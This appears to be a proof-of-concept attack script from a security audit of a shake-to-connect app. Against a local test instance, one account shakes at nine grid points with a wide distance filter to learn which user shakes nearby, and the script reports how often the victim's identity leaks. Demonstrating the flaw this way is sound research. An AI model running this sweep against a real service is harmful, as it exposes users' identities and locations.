// Sweeps an area with shakes to learn who shakes there: one account shakes at the nine points of a
// 3 x 3 grid, 200 m apart, each time a victim shakes somewhere in the 600 m square they cover.
//   npx tsx attack/shakeGrid.ts
import { signUp } from './support/accounts.js';
import { startTarget } from './support/attackTarget.js';

const TRIALS = 20;
const METERS_PER_DEGREE = (6_371_000 * Math.PI) / 180;
const home = { lat: 40.4168, lng: -3.7038 };
const cosLat = Math.cos((home.lat * Math.PI) / 180);
const toPoint = (x: number, y: number) => ({ lat: home.lat + y / METERS_PER_DEGREE, lng: home.lng + x / (METERS_PER_DEGREE * cosLat) });

const target = await startTarget();
const attacker = await signUp(target, '699000003', 'Sweeper');
const victim = await signUp(target, '613000002', 'Victim');
const victimString = `${victim.id}#:#Victim`;

function shake(key: string, id: string, at: { lat: number; lng: number }, distanceFilter: number): Promise<string[]> {
  return fetch(`${target.url}/wimble/connect`, {
    method: 'POST',
    headers: { accept: 'application/json', 'content-type': 'application/json' },
    body: JSON.stringify({ api_key: key, id, ...at, sensibility: 40, distanceFilter, timingFilter: 2000, keepSearching: false }),
  })
    .then((response) => response.json() as Promise<{ response?: unknown }>)
    .then((body) => (Array.isArray(body.response) ? (body.response as string[]) : []));
}

let learned = 0;
for (let trial = 0; trial < TRIALS; trial += 1) {
  const grid = [-200, 0, 200].flatMap((x) => [-200, 0, 200].map((y) => toPoint(x, y)));
  const sweeps = grid.map((at) => shake(attacker.wimbleKey, `${attacker.id}#:#Sweeper`, at, 10_000));
  await new Promise((resolve) => setTimeout(resolve, 50));
  const victimShake = shake(victim.wimbleKey, victimString, toPoint(600 * Math.random() - 300, 600 * Math.random() - 300), 100);
  const heard = (await Promise.all(sweeps)).flat();
  await victimShake;
  if (heard.includes(victimString)) learned += 1;
}

process.stdout.write(
  [
    `shake sweep by one account: ${TRIALS} victim shakes in a 600 m square, nine attacker shakes each`,
    `  victim's user string learned: ${learned} of ${TRIALS}`,
    '',
  ].join('\n'),
);
await target.stop();
